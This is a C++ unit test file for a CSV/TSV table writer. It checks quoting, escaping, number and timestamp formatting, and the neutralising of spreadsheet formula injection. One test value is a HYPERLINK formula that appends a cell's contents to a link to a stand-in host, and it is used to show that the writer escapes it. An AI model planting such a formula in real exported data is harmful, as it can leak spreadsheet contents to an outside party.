/*
 * Tests TableWriter in CSV and TSV, writing each row into a string through a TextSink. CSV quotes
 * a field holding a comma, quote, CR or LF and doubles its quotes. TSV never quotes and instead
 * escapes LF, CR, tab and backslash with a backslash. Both formats put an apostrophe before a text
 * whose first character is =, +, -, @, tab or CR.
 */
#include "format/table_writer.hpp"

#include <gtest/gtest.h>

#include <chrono>
#include <limits>
#include <string>
#include <string_view>

namespace stockrill {
namespace {

struct FieldCase {
  std::string_view text;
  std::string_view csv;
  std::string_view tsv;
};

// Only the first character decides the apostrophe, so a=1 and a space before = pass unchanged. The
// CR case is marked first and then still quoted in CSV because of its CR.
const FieldCase field_cases[] = {
    {"plain", "plain", "plain"},
    {"", "", ""},
    {"a,b", R"("a,b")", "a,b"},
    {R"(say "hi")", R"("say ""hi""")", R"(say "hi")"},
    {"\"", R"("""")", "\""},
    {"two\nlines", "\"two\nlines\"", R"(two\nlines)"},
    {"cr\rlf", "\"cr\rlf\"", R"(cr\rlf)"},
    {"tab\there", "tab\there", R"(tab\there)"},
    {R"(back\slash)", R"(back\slash)", R"(back\\slash)"},
    {"Réserve 前線", "Réserve 前線", "Réserve 前線"},
    {" padded ", " padded ", " padded "},
    // What a spreadsheet would run as a formula is written as text.
    {R"x(=HYPERLINK("http://x/"&A1,"Click"))x", R"x("'=HYPERLINK(""http://x/""&A1,""Click"")")x",
     R"x('=HYPERLINK("http://x/"&A1,"Click"))x"},
    {"+1", "'+1", "'+1"},
    {"-2+3", "'-2+3", "'-2+3"},
    {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
    {"\t=1", "'\t=1", R"('\t=1)"},
    {"\r=1", "\"'\r=1\"", R"('\r=1)"},
    {"a=1", "a=1", "a=1"},
    {" =1", " =1", " =1"},
};

// Writes one text field and ends the row, so each output is the field followed by the row end:
// CRLF for CSV, LF for TSV.
std::string row(TableFormat format, std::string_view text) {
  std::string out;
  TextSink sink(out);
  TableWriter table(sink, format);
  table.text(text);
  table.end_row();
  return out;
}

TEST(TableWriter, QuotesCsvAndEscapesTsvFields) {
  for (const FieldCase& field : field_cases) {
    EXPECT_EQ(row(TableFormat::Csv, field.text), std::string(field.csv) + "\r\n") << field.text;
    EXPECT_EQ(row(TableFormat::Tsv, field.text), std::string(field.tsv) + "\n") << field.text;
  }
}

TEST(TableWriter, WritesValuesAsTheJsonOutputDoes) {
  for (const TableFormat format : {TableFormat::Csv, TableFormat::Tsv}) {
    std::string out;
    TextSink sink(out);
    TableWriter table(sink, format);
    table.integer(-12);
    table.number(0.25);
    // 1.0 keeps its fraction and 1e-6 uses an exponent, the same number text JsonWriter writes.
    table.number(1.0);
    table.number(1e-6);
    // NaN has no table form and is written as an empty field.
    table.number(std::numeric_limits<double>::quiet_NaN());
    table.boolean(true);
    table.timestamp(Timestamp{std::chrono::sys_seconds(std::chrono::seconds(1709658249)), 0});
    // An empty last field still leaves its separator before the row end, as the expected text
    // shows.
    table.empty();
    table.end_row();
    table.text("next");
    table.end_row();
    if (format == TableFormat::Csv) {
      EXPECT_EQ(out, "-12,0.25,1.0,1e-6,,true,2024-03-05T17:04:09Z,\r\nnext\r\n");
    } else {
      EXPECT_EQ(out, "-12\t0.25\t1.0\t1e-6\t\ttrue\t2024-03-05T17:04:09Z\t\nnext\n");
    }
  }
}

}  // namespace
}  // namespace stockrill
